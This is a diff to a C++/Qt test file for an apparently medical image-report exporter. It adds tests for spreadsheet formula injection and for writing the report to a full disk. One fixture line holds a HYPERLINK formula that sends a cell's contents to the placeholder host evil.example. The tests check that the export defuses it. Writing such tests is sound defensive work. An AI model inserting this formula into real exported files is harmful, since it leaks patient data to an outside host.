@@ -23,6 +23,7 @@
 
 #include "models/PictureDataSource.h"
 #include "models/ProblemFilter.h"
+#include "tests/support/Files.h"
 #include "tests/support/IndependentDecoders.h"
 #include "tests/support/SamplePictures.h"
 #include "tests/support/TestSupport.h"
@@ -62,31 +63,10 @@ QString sqlInt(int v)
     return v ? QString::number(v) : QStringLiteral("NULL");
 }
 
-// Python's csv module, as an independent reader of the file.
-QList<QStringList> readCsvWithPython(const QString &path)
-{
-    if (QStandardPaths::findExecutable(QStringLiteral("python3")).isEmpty())
-        qFatal("python3 is not installed (scripts/install-deps.sh installs it)");
-    QProcess p;
-    p.start(QStringLiteral("python3"),
-            {QStringLiteral("-c"),
-             QStringLiteral("import csv, json, sys\n"
-                            "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
-                            "    sys.stdout.write(json.dumps(list(csv.reader(f, strict=True))))\n"),
-             path});
-    if (!p.waitForFinished(60000) || p.exitCode() != 0)
-        qFatal("python3 could not read the report: %s", p.readAllStandardError().constData());
-    QList<QStringList> records;
-    for (const QJsonValue &record : QJsonDocument::fromJson(p.readAllStandardOutput()).array()) {
-        QStringList fields;
-        for (const QJsonValue &f : record.toArray())
-            fields << f.toString();
-        records << fields;
-    }
-    return records;
-}
-
 } // namespace
+
+// A name that a spreadsheet would take for a formula sending the row's first cell away.
+const QString kFormula = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"photo\")");
 
 class TestListTools : public QObject
 {
@@ -173,7 +153,8 @@ private slots:
             QStringLiteral("CREATE TABLE patient_image (hn VARCHAR(9), image_name VARCHAR(150), image LONGBLOB, width INT, "
                            "height INT, capture_date DATE)"),
             QStringLiteral("CREATE TABLE person_image (person_id INT, photo LONGBLOB, image_name VARCHAR(150), note TEXT)"),
-            QStringLiteral("INSERT INTO person_image VALUES (7, %1, 'คน.png', 'x\\ty'), (8, NULL, NULL, NULL)").arg(sqlBytes(png)),
+            QStringLiteral("INSERT INTO person_image VALUES (7, %1, 'คน.png', 'x\\ty'), (8, NULL, NULL, NULL), (9, NULL, %2, NULL)")
+                .arg(sqlBytes(png), sqlText(kFormula)),
         };
         for (const Row &r : m_rows)
             statements << QStringLiteral("INSERT INTO patient_image VALUES ('%1', %2, %3, %4, %5, '2024-01-02')")
@@ -370,10 +351,64 @@ private slots:
         saveButton(dialog)->click();
         QVERIFY(written.wait(30000));
         const QList<QStringList> records = readCsvWithPython(path);
-        QCOMPARE(records.size(), 3);
+        QCOMPARE(records.size(), 4);
         QCOMPARE(records[0], QStringList({"person_id", "image_name", "verdict", "reason", "format", "width", "height", "bytes"}));
         QCOMPARE(records[1].mid(0, 3), QStringList({"7", QStringLiteral("คน.png"), "fine"}));
         QCOMPARE(records[2].mid(0, 3), QStringList({"8", "", "NULL"}));
+        // The name that would be a formula arrives as text, its value otherwise as it is.
+        QCOMPARE(records[3].mid(0, 3), QStringList({"9", QLatin1Char('\'') + kFormula, "NULL"}));
+        const QList<QList<SheetCell>> sheet = openInCalc(path);
+        QCOMPARE(sheet.size(), 4);
+        for (const auto &row : sheet)
+            for (const SheetCell &cell : row)
+                QVERIFY2(!cell.formula, qPrintable(cell.text));
+        QCOMPARE(sheet[3].value(1).text, QLatin1Char('\'') + kFormula);
+        // Patient keys: for the owner's eyes only.
+        QCOMPARE(QFileInfo(path).permissions() & ~(QFile::ReadUser | QFile::WriteUser), QFile::ReadOwner | QFile::WriteOwner);
+    }
+
+    // A full disk: the old report stays as it was, and the box names the system's reason. On
+    // /dev/full for everyone; on a small file system of its own, with an old report there,
+    // where the test may mount one.
+    void reportOnAFullDiskKeepsTheOldOne_data()
+    {
+        QTest::addColumn<bool>("smallDisk");
+        QTest::newRow("/dev/full") << false;
+        QTest::newRow("small file system") << true;
+    }
+    void reportOnAFullDiskKeepsTheOldOne()
+    {
+        QFETCH(bool, smallDisk);
+        std::unique_ptr<SmallDisk> disk;
+        QString path = QStringLiteral("/dev/full");
+        const QByteArray old = "\xEF\xBB\xBFhn,verdict\r\nH01,fine\r\n";
+        if (smallDisk) {
+            disk = std::make_unique<SmallDisk>(256 * 1024);
+            if (!disk->mounted())
+                QSKIP(qPrintable(disk->why()));
+            path = disk->filePath(QStringLiteral("report.csv"));
+            QFile f(path);
+            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(old) == old.size());
+            f.close();
+            disk->fill();
+        }
+        QSignalSpy written(tools(grid()), &PictureListTools::reportWritten);
+        QList<SeenBox> boxes = closingBoxes([&] {
+            tools(grid())->exportReportTo(path);
+            QVERIFY(written.wait(30000));
+        });
+        QVERIFY(!written.first().value(1).toBool());
+        QCOMPARE(boxes.size(), 1);
+        QCOMPARE(boxes[0].icon, QMessageBox::Critical);
+        QCOMPARE(boxes[0].text, QStringLiteral("Cannot write the picture report to \"%1\": No space left on device").arg(path));
+        // A device is written to, never replaced by a file of the same name.
+        QVERIFY(smallDisk || QFileInfo(QStringLiteral("/dev/full")).isFile() == false);
+        if (smallDisk) {
+            QFile f(path);
+            QVERIFY(f.open(QIODevice::ReadOnly));
+            QCOMPARE(f.readAll(), old);
+            QCOMPARE(filesIn(QFileInfo(path).path()), QStringList({"filler", "report.csv"}));
+        }
     }
 
     void reportThatCannotBeWrittenSaysWhy()
